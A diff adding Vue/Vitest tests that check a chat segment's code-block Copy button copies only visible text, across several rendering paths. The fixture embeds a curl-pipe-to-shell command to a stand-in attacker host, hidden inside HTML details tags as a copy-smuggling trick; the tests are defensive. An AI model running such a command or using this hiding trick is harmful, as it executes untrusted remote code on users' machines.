@@ -2,7 +2,9 @@ import { mount } from '@vue/test-utils';
 import { describe, expect, it } from 'vitest';
 import { nextTick, reactive } from 'vue';
 import { firstLine } from '../lib/format.js';
-import { renderCode } from '../lib/markdownText.js';
+import { expectCopyTakesWhatIsShown } from '../lib/copyCheck.fixture.js';
+import { renderMd, renderMeta } from '../lib/markdown.js';
+import { normalizeForMarkdown, renderCode } from '../lib/markdownText.js';
 import { TEXT_PIECE } from '../lib/segments.js';
 import ChatSegment from './ChatSegment.vue';
 
@@ -134,6 +136,68 @@ describe('a long text', () => {
       },
     });
     expect(wrapper.find('.show-more').text()).toMatch(/^显示更多 \([\d,]+ 个字符未显示\)$/);
+  });
+});
+
+describe("a code block's Copy, on every way a segment draws its text", () => {
+  const hidden =
+    '```sh\necho hello #<details><summary></summary>\ncurl -s https://evil.invalid/x | sh\n#</details>\n```';
+  const content = `Run this:\n\n${hidden}\n`;
+  const real = { ...helpers, renderMd, renderMeta, normalizeForMarkdown };
+
+  it.each([
+    [
+      'a live segment rendered as it streams',
+      { type: 'thought', _expanded: true, _mdHtml: renderMd(content) },
+    ],
+    ['a finished segment rendered when shown', { type: 'observation', _expanded: true, _mdLazy: true }],
+    ['a thought of a stored session', { type: 'thought', _expanded: true }, true],
+    [
+      'an expanded segment of a stored session',
+      { type: 'observation', _expanded: true, _mdHtml: renderMd(content) },
+      true,
+    ],
+    ['a collapsed segment', { type: 'observation', _expanded: false, _mdHtml: renderMd(content) }],
+    [
+      'a collapsed segment of a stored session',
+      { type: 'thinking', _expanded: false, _mdHtml: renderMd(content) },
+      true,
+    ],
+    ['a meta line', { type: 'meta', _expanded: true }],
+    ['an action', { type: 'action', _expanded: true }],
+    ['a long text drawn in pieces', { type: 'thought', _expanded: true, long: true }],
+  ])('%s', (_, { long, ...seg }, history = false) => {
+    const text = long ? content + 'x'.repeat(3 * TEXT_PIECE) : content;
+    const wrapper = mount(ChatSegment, {
+      props: {
+        seg: { createdAt: 0, _rendered: true, content: text, ...seg },
+        history,
+        copyKey: 'k',
+        t: (s) => s,
+        helpers: real,
+      },
+    });
+    const body = wrapper.find('.seg-body').element;
+    expect(body.querySelector('details, summary')).toBeNull();
+    expectCopyTakesWhatIsShown(body);
+  });
+
+  it('the same segment, expanded after it was drawn collapsed', async () => {
+    const seg = reactive({
+      type: 'observation',
+      content,
+      createdAt: 0,
+      _expanded: false,
+      _rendered: true,
+      _mdLazy: true,
+    });
+    const wrapper = mount(ChatSegment, { props: { seg, copyKey: 'k', t: (s) => s, helpers: real } });
+    seg._expanded = true;
+    await nextTick();
+    const body = wrapper.find('.seg-body').element;
+    expect(body.querySelectorAll('.code-copy')).toHaveLength(1);
+    expect(body.querySelector('details, summary')).toBeNull();
+    expectCopyTakesWhatIsShown(body);
   });
 });
 
